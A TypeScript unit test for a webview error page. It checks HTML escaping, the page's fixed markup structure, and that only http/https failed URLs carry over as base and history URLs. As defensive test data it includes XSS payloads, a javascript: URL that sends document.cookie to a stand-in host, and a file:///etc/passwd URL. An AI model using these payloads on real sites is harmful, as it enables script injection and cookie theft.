/*
 * Checks the page shown in place of a failed load: its markup, the escaping of text put into it,
 * and the base and history URLs it is loaded under. Hostile URLs and descriptions are fed in, and
 * the result must keep its fixed structure while only http and https addresses carry over to the
 * placement.
 */
import assert from 'node:assert/strict';
import { test } from 'node:test';
import {
  buildErrorPage,
  errorPagePlacement,
  escapeHtml,
} from '../../src/app/webview/error_page.ts';

test('the error page keeps its structure whatever the URL and the error say', () => {
  const page = buildErrorPage({
    gameCss: 'body{margin:0}',
    gameHtml: '<div id="game"></div>',
    failedUrl: 'https://x.test/"><script>alert(1)</script>',
    description: "<img src=x onerror=alert('x')> & more",
  });
  // Fragments in the order they must appear. Text between them is not compared, so whitespace may
  // change without breaking the test.
  const order = [
    '<!DOCTYPE html>',
    '<html lang="en">',
    '<head>',
    '<meta charset="UTF-8">',
    '<meta name="viewport" content="width=device-width, user-scalable=no, initial-scale=1.0, maximum-scale=1.0, minimum-scale=1.0">',
    '<meta http-equiv="X-UA-Compatible" content="ie=edge">',
    '<style>body{margin:0}</style>',
    '<style>',
    '.interstitial-wrapper {',
    'box-sizing: border-box;',
    'font-size: 1em;',
    'line-height: 1.6em;',
    'margin: 0 auto 0;',
    'max-width: 600px;',
    'width: 100%;',
    '</style>',
    '</head>',
    '<body>',
    '<div id="game"></div>',
    '<div class="interstitial-wrapper">',
    '<h1>Oops, something went wrong!</h1>',
    '<p>Could not load app at <strong>https://x.test/&quot;&gt;&lt;script&gt;alert(1)&lt;/script&gt;</strong> because:</p>',
    '<p>&lt;img src=x onerror=alert(&#39;x&#39;)&gt; &amp; more</p>',
    '</div>',
    '</body>',
    '</html>',
  ];
  let from = 0;
  for (const part of order) {
    const at = page.indexOf(part, from);
    assert.ok(at >= 0, `missing or out of order: ${part}`);
    // The search resumes after the match. Otherwise the bare style entry would be satisfied by the
    // block holding the game CSS instead of the second one.
    from = at + part.length;
  }
  // The loop would accept text ahead of the doctype, so its place at the very start is checked
  // separately.
  assert.ok(page.startsWith('<!DOCTYPE html>\n'));
  assert.equal(page.match(/<script/g), null, 'no markup from the inputs survives');
  assert.equal(page.match(/<img/g), null);
});

test('escaping covers the five characters and nothing else', () => {
  // The accented letter, the space and the percent sign pass through, so an already
  // percent-encoded URL is shown unchanged.
  assert.equal(escapeHtml(`&<>"' é%`), '&amp;&lt;&gt;&quot;&#39; é%');
});

test("only a web URL that failed becomes the error page's base and history entry", () => {
  const cases: [failed: string, base: string, history: string | null][] = [
    ['http://example.com/a?b', 'http://example.com/a?b', 'http://example.com/a?b'],
    ['https://example.com/x', 'https://example.com/x', 'https://example.com/x'],
    ["javascript:fetch('https://other.test/?'+document.cookie)", 'about:blank', null],
    ['data:text/html,<script>alert(1)</script>', 'about:blank', null],
    ['about:srcdoc', 'about:blank', null],
    ['file:///etc/passwd', 'about:blank', null],
    ['steam://run/424242', 'about:blank', null],
  ];
  for (const [failed, base, history] of cases) {
    const placement = errorPagePlacement(new URL(failed));
    assert.equal(placement.baseUrl.href, base, failed);
    // A missing history URL is folded to null, so one comparison covers both outcomes.
    assert.equal(placement.historyUrl?.href ?? null, history, failed);
  }
});
